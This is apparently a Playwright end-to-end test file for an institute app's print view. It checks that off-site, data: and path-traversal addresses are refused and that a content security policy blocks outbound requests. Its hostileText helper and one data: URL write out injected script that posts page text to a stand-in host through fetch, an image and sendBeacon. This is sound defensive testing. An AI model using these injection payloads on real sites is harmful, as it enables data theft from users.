import type { Page } from 'playwright-core';

import { expectText, flow, navigateTo, openAppAs, openAppWithToken, waitUntil } from '../harness';
import { startOtherHost, type OtherHost } from '../otherHost';
import { expectPagePrints } from '../printView';

const REFUSED = "This address is not one of the institute's pages, so the app does not open it.";

function printViewAddress(url: string, title: string): string {
  return `/web?${new URLSearchParams({ url, title }).toString()}`;
}

/**
 * Text that the server prints into a page unescaped, as a student could write into a leave
 * reason: it tries every way a page reaches another host, and counts what the browser refuses.
 */
function hostileText(other: string): string {
  return [
    '<script>',
    'var refused = 0;',
    "document.addEventListener('securitypolicyviolation', function () {",
    '  refused += 1; document.body.dataset.refused = String(refused);',
    '});',
    '</script>',
    `<img alt="" src="${other}/img">`,
    `<a id="away" href="${other}/link">Away</a>`,
    '<script>',
    `fetch('${other}/fetch', { method: 'POST', body: document.body.innerText }).catch(function () {});`,
    `new Image().src = '${other}/image';`,
    `try { navigator.sendBeacon('${other}/beacon', document.title); } catch (error) {}`,
    '</script>',
  ].join('');
}

async function withOtherHost(run: (other: OtherHost) => Promise<void>): Promise<void> {
  const other = await startOtherHost();
  try {
    await run(other);
  } finally {
    await other.close();
  }
}

async function expectRefused(page: Page): Promise<void> {
  await expectText(page, REFUSED);
  if ((await page.locator('iframe').count()) > 0) throw new Error('A refused page was framed');
}

export const printPageFlows = [
  flow(
    'print view by address: another host, a data page and the API are refused, the own page opens',
    async (context) => {
      const { page, server } = context;
      await withOtherHost(async (other) => {
        await openAppWithToken(context, 'admin');
        const addresses = [
          `${other.url}/app/print/receipt`,
          `data:text/html,<script>fetch('${other.url}/data')</script><p>Session expired</p>`,
          `${server.url}/api/v1/app/student/leave-requests?per_page=100`,
          `${server.url}/API/v1/app/student/leave-requests`,
          `${server.url}/app/%2e%2e/api/v1/app/student/leave-requests`,
        ];
        for (const address of addresses) {
          await page.goto(server.url + printViewAddress(address, 'Print Fee'), {
            waitUntil: 'domcontentloaded',
          });
          await expectRefused(page);
          await expectText(page, 'Print Fee');
        }
        const asked = server.requests.filter((request) => /leave-requests/.test(request.path));
        if (asked.length > 0) throw new Error(`The API was asked for ${asked[0].path}`);
        if (other.received.length > 0) {
          throw new Error(`The other host was reached: ${other.received.join(', ')}`);
        }

        // The institute's own print page keeps its address: a link or a reload opens it again.
        const own = `${server.url}/app/print/receipt?action=print`;
        await page.goto(server.url + printViewAddress(own, 'Print Fee'), {
          waitUntil: 'domcontentloaded',
        });
        await page
          .frameLocator('iframe[title="Print Fee"]')
          .getByText('action: print')
          .waitFor({ timeout: 15000 });
        await expectPagePrints(page, 'Print Fee');
      });
    },
  ),

  flow('a print page runs its script and prints, yet reaches no other host', async (context) => {
    const { page, server } = context;
    await withOtherHost(async (other) => {
      // The stand-in's genuine page, with the hostile text printed into it.
      await page.route(`${server.url}/app/print/hostile*`, async (route) => {
        const answer = await route.fetch();
        const body = (await answer.text()).replace('</body>', `${hostileText(other.url)}</body>`);
        await route.fulfill({ response: answer, body });
      });
      const frameRefusals: string[] = [];
      page.on('console', (message) => {
        if (message.text().includes("frame-src 'none'")) frameRefusals.push(message.text());
      });
      await openAppAs(context, 'admin');
      await navigateTo(page, 'WebView', {
        url: `${server.url}/app/print/hostile?action=print`,
        title: 'Print Fee',
      });
      const frame = page.frameLocator('iframe[title="Print Fee"]');
      await frame.getByText('Printed for', { exact: false }).waitFor({ timeout: 15000 });
      await expectPagePrints(page, 'Print Fee');

      // The picture element and picture, the fetch and the beacon, each refused.
      await waitUntil(
        'the page tried every way out',
        async () =>
          other.received.length > 0 || (await frame.locator('body[data-refused="4"]').count()) > 0,
      );
      if (other.received.length > 0) {
        throw new Error(`The page reached another host: ${other.received.join(', ')}`);
      }

      // A link of the page moves its own frame, which the app's document does not allow.
      await frame.getByText('Away', { exact: true }).click();
      await waitUntil(
        'the link was stopped or followed',
        () => other.received.length > 0 || frameRefusals.length > 0,
      );
      if (other.received.length > 0) {
        throw new Error(`The page reached another host: ${other.received.join(', ')}`);
      }
    });
  }),
];
